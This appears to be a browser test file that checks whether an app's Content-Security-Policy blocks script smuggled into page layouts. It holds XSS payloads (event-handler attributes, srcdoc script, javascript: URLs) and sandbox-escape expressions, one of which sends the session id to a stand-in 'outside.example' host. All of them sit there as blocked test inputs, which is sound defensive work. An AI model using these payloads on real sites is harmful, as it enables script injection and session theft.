/**
 * The page's Content-Security-Policy in Chromium: markup in a layout that would run script
 * (an event-handler attribute, an SVG animation handler, a script inside an iframe's srcdoc,
 * a javascript: link or form action) runs none, while the app itself, its binding engine and
 * callback-style requests to the nearby-places search keep working. The policy allows no eval,
 * and the binding engine needs none; an expression that reaches for the page's globals does
 * nothing and is reported.
 */
import { afterAll, beforeEach, describe, expect, it } from 'vitest';
import { closeContexts, contentUrl, control, openApp, PHONE, servicesUrl } from './harness';

const CUSTOM_PAGE = '/content/tb/tb-mobile-app-wrapper2/en/custom-page.content.html';

const HOSTILE_LAYOUT = `<div class="mainContentWrapper">
  <h1 x-data="{ greeting: 'Bound by the layout' }" x-text="greeting"></h1>
  <img id="img" src="/no-such-image.png" onerror="window.__ran = (window.__ran || []).concat('img onerror')">
  <svg id="svg" width="10" height="10"><rect width="10" height="10"><animate attributeName="x" from="0" to="1" dur="0.1s" onbegin="window.__ran = (window.__ran || []).concat('svg onbegin')" /></rect></svg>
  <iframe id="frame" srcdoc="<script>parent.__ran = (parent.__ran || []).concat('srcdoc script')</script>"></iframe>
  <a id="link" href="javascript:window.__ran = (window.__ran || []).concat('javascript link')">link</a>
  <form id="form" action="javascript:window.__ran = (window.__ran || []).concat('form action')"><button id="submit" type="submit">Go</button></form>
  <script>window.__ran = (window.__ran || []).concat('inline script')</script>
</div>`;

/** Expressions that try to reach past their scope: each is refused, reported, and sends nothing. */
const HOSTILE_EXPRESSIONS = [
  "fetch('http://outside.example/steal?' + sessionStorage.getItem('global.sessionId'))",
  "window.__touched = 'window'",
  "sessionStorage.getItem('global.sessionId')",
  "$el.ownerDocument.defaultView.__touched = 'through the element'",
  "$el.closest('html').parentNode.location.assign('http://outside.example/steal')",
  "(() => 1).constructor('window.__touched = 1')()",
  "$dispatch['con' + 'structor']('window.__touched = 1')()",
];

const ESCAPE = (text: string) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;').replace(/</g, '&lt;');

const BOUND_LAYOUT = `<div class="mainContentWrapper" x-data="{ clicks: 0, word: 'typed', label: 'Bound' }">
  <h1 x-text="label + ' ' + clicks"></h1>
  <button id="count" type="button" @click.prevent.stop="clicks++" x-bind="{ ':data-clicks': 'clicks', ':class': '{ many: clicks > 1 }' }">Count</button>
  <input id="word" x-model.debounce.50ms="word"><p id="echo" x-text="word"></p>
  ${HOSTILE_EXPRESSIONS.map((expression, index) => `<i id="hostile${index}" x-init="${ESCAPE(expression)}"></i>`).join('\n  ')}
  <b id="pixel" x-init="$el.insertAdjacentHTML('beforeend', '<img id=planted src=http://outside.example/pixel.png>')"></b>
</div>`;

describe('the content security policy in Chromium', () => {
  beforeEach(async () => {
    await control('POST', 'reset');
  });
  afterAll(closeContexts);

  it('runs no script that a layout carries in its markup, and still binds the layout', async () => {
    await control('POST', 'faults', { method: 'GET', path: CUSTOM_PAGE, status: 200, body: HOSTILE_LAYOUT });
    const { page, context, errors } = await openApp({ hash: '/custom-page' });
    await page.evaluate(() => {
      const seen: string[] = [];
      (window as unknown as { __violations: string[] }).__violations = seen;
      document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.violatedDirective} ${event.blockedURI}`));
    });
    await page.waitForSelector('#submit');
    await page.waitForFunction(() => document.querySelector('h1')?.textContent === 'Bound by the layout');
    await page.click('#link');
    await page.click('#submit');
    await page.waitForTimeout(800);
    expect(await page.evaluate(() => (window as unknown as { __ran?: string[] }).__ran ?? [])).toEqual([]);
    // The page blocked them; it did not merely miss them.
    expect((await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).length).toBeGreaterThan(0);
    expect(await page.evaluate(() => window.tbApp.Ready)).toBe(true);
    expect(errors).toEqual([]);
    await context.close();
  });

  it('binds a layout with no eval, and an expression that reaches for the page does nothing and is reported with its layout', async () => {
    await control('POST', 'faults', { method: 'GET', path: CUSTOM_PAGE, status: 200, body: BOUND_LAYOUT });
    // The outside host answers whatever reaches it; nothing may.
    const reached: string[] = [];
    const warnings: string[] = [];
    const { page, context, errors } = await openApp({
      prepare: (ctx) =>
        ctx.route('http://outside.example/**', (route) => {
          reached.push(route.request().url());
          return route.fulfill({ status: 200, body: '' });
        }),
    });
    page.on('console', (message) => {
      if (message.type() === 'warning') warnings.push(message.text());
    });
    const violations: string[] = [];
    await page.exposeFunction('__violation', (text: string) => violations.push(text));
    await page.evaluate(() =>
      document.addEventListener('securitypolicyviolation', (event) =>
        (window as unknown as { __violation(text: string): void }).__violation(`${event.violatedDirective} ${event.blockedURI}`),
      ),
    );
    await page.evaluate(() => (location.hash = '#/custom-page'));
    await page.waitForFunction(() => document.querySelector('h1')?.textContent === 'Bound 0');
    await page.click('#count');
    await page.click('#count');
    await page.fill('#word', 'changed');
    await page.waitForFunction(() => document.querySelector('#echo')?.textContent === 'changed');
    expect(await page.textContent('h1')).toBe('Bound 2');
    expect(await page.getAttribute('#count', 'data-clicks')).toBe('2');
    expect(await page.getAttribute('#count', 'class')).toBe('many');
    await page.waitForTimeout(300);

    // Each hostile text is reported once, with its expression and its layout, and did nothing.
    for (const expression of HOSTILE_EXPRESSIONS) {
      const reports = warnings.filter((text) => text.includes(`Expression: "${expression}"`));
      expect(reports, expression).toHaveLength(1);
      expect(reports[0]).toMatch(/not available to layout expressions|is not defined/);
      expect(reports[0]).toContain(`Layout: ${contentUrl()}${CUSTOM_PAGE}`);
    }
    expect(await page.evaluate(() => (window as unknown as { __touched?: unknown }).__touched)).toBeUndefined();
    expect(page.url()).toContain('#/custom-page');
    // The image that an element's own method planted is held back by the policy: nothing left for the outside host.
    expect(await page.locator('#planted').count()).toBe(1);
    expect(reached).toEqual([]);
    expect(violations).toEqual(['img-src http://outside.example/pixel.png']);
    expect(await page.evaluate(() => window.tbApp.Ready)).toBe(true);
    // The refused texts are thrown apart to the page's error handling; nothing else failed.
    expect(errors.filter((error) => !/not available to layout expressions|is not defined/.test(error))).toEqual([]);
    await context.close();
  });

  it('loads every image of a result list and of a hotel\'s details, rating images of the services included', async () => {
    const { page, context, errors } = await openApp({ context: PHONE });
    const violations: string[] = [];
    await page.exposeFunction('__violation', (text: string) => violations.push(text));
    await page.evaluate(() => {
      document.addEventListener('securitypolicyviolation', (event) =>
        (window as unknown as { __violation(text: string): void }).__violation(`${event.violatedDirective} ${event.blockedURI}`),
      );
      const record = window.tbTest!.injector.get<{ setCurrentPlace(place: string): void; data: { range: number } }>('searchParamModelService');
      record.setCurrentPlace('Dallas, TX');
      record.data.range = 100;
      location.hash = '#/hotel-search';
    });
    // Every image the page loads by then: a lazily loaded one (the gallery's photos) once it comes near the screen.
    const allDrawn = (selector: string) =>
      page.waitForFunction((s) => {
        const images = Array.from(document.querySelectorAll<HTMLImageElement>(s)).filter((img) => img.getAttribute('src') && (img.loading !== 'lazy' || img.complete));
        return images.length > 0 && images.every((img) => img.complete && img.naturalWidth > 0);
      }, selector, { timeout: 10_000 });
    await allDrawn('.hotel-results-list .hotel-card img');
    await page.evaluate(() => (location.hash = '#/hotel-details/0630'));
    // The gallery's photos load once it is shown, the one on the screen first.
    await page.locator('.details-hero').click();
    await allDrawn('.screen-view .carousel-slide img');
    await allDrawn('.screen-view img');
    expect(violations).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });

  it('lets callback-style requests reach the nearby-places search, and no other address', async () => {
    const { page, context } = await openApp();
    const nearby = `${servicesUrl()}nearby/v2/search`;
    const blocked = await page.evaluate(
      async ({ content, services, nearby }) => {
        const seen: string[] = [];
        document.addEventListener('securitypolicyviolation', (event) => seen.push(event.blockedURI));
        // Callback-style requests come with the later screens' code, as the nearby-places service's client.
        type Information = { deps: { http: { jsonp(url: string, options?: { timeoutMs?: number }): Promise<unknown> } } };
        const { http } = (await window.tbTest!.injector.load<Information>('hotelInformationEndpointService')).deps;
        const tries = [nearby, `${content}/outside/nearby`, `${services}tbecommerce/nearby`, 'http://127.0.0.1:9/nearby'];
        await Promise.all(tries.map((url) => http.jsonp(url, { timeoutMs: 3000 }).catch(() => undefined)));
        await new Promise((resolve) => setTimeout(resolve, 200));
        return seen;
      },
      { content: contentUrl(), services: servicesUrl(), nearby },
    );
    expect(blocked.map((uri) => uri.replace(/\?.*/, '')).sort()).toEqual(
      [`${contentUrl()}/outside/nearby`, `${servicesUrl()}tbecommerce/nearby`, 'http://127.0.0.1:9/nearby'].sort(),
    );
    await context.close();
  });
});
